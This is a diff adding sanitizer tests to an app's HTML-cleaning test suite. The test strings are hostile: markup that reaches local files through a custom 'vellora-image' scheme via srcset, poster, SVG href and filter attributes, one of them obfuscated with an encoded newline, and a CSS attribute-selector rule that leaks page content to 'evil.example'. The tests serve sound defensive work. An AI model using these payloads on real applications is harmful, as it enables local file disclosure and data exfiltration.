@@ -94,6 +94,50 @@ describe("relative image sources", () => {
     const frag = cleanHtml('<img src="vellora-image://localhost/etc/secret.png">');
     expect(frag.querySelector("img")?.hasAttribute("src")).toBe(false);
   });
+
+  // Every other way to name the route, and CSS that would load from outside.
+  it.each([
+    ["srcset candidate", '<img src="a.png" srcset="a.png 1x, vellora-image://localhost/etc/x.png 2x">', "img", "srcset"],
+    ["source srcset", '<picture><source srcset="VELLORA-IMAGE://localhost/x.png"><img src="a.png"></picture>', "source", "srcset"],
+    ["poster", '<video poster="vellora-image://localhost/x.png"></video>', "video", "poster"],
+    ["svg image href", '<svg><image href="vellora-image://localhost/x.png"/></svg>', "image", "href"],
+    ["svg xlink:href", '<svg><image xlink:href="vellora-image://localhost/x.png"/></svg>', "image", "xlink:href"],
+    ["feImage", '<svg><filter><feImage href="vellora-&#10;image://localhost/x.png"/></filter></svg>', "feImage", "href"],
+    ["presentation url", '<svg><rect fill="url(https://evil.example/p.svg#g)"/></svg>', "rect", "fill"],
+    ["filter url", '<svg><g filter="url(vellora-image://localhost/x.svg#f)"/></svg>', "g", "filter"],
+    ["popover", '<div popover id="p">x</div>', "div", "popover"],
+    ["popover target", '<button popovertarget="p">x</button>', "button", "popovertarget"],
+    ["invoker command", '<button commandfor="d" command="show-modal">x</button>', "button", "commandfor"],
+  ])("drops %s", (_n, src, sel, attr) => {
+    const frag = cleanHtml(src);
+    const el = frag.querySelector(sel);
+    expect(el, sel).not.toBeNull();
+    expect(el!.hasAttribute(attr), attr).toBe(false);
+  });
+
+  it("keeps remote images, data URLs, fragment references and plain styles", () => {
+    const frag = cleanHtml(
+      '<img src="https://example.com/i.png" srcset="https://example.com/i2.png 2x">' +
+        '<svg><rect fill="url(#g)"/></svg><span style="color: red; background: url(data:image/png;base64,AAAA)">x</span>',
+    );
+    expect(frag.querySelector("img")?.getAttribute("srcset")).toBe("https://example.com/i2.png 2x");
+    expect(frag.querySelector("rect")?.getAttribute("fill")).toBe("url(#g)");
+    expect(frag.querySelector("span")?.getAttribute("style")).toContain("color: red");
+    expect(frag.querySelector("span")?.getAttribute("style")).toContain("data:image/png");
+  });
+
+  it("style elements and attributes lose what loads from outside and keep the rest", () => {
+    const frag = cleanHtml(
+      '<p>a</p><style>.tab[title*="/home"]{background:url(https://evil.example/?home)} p{color:red}</style>' +
+        '<p style="color: blue; background-image: url(vellora-image://localhost/etc/x.png)">x</p>',
+    );
+    const style = frag.querySelector("style")!.textContent!;
+    expect(style).not.toContain("evil.example");
+    expect(style).toContain("p{color:red}");
+    const attr = frag.querySelector("p[style]")!.getAttribute("style")!;
+    expect(attr).toContain("color: blue");
+    expect(attr).not.toContain("vellora-image");
+  });
 });
 
 describe("preview links", () => {
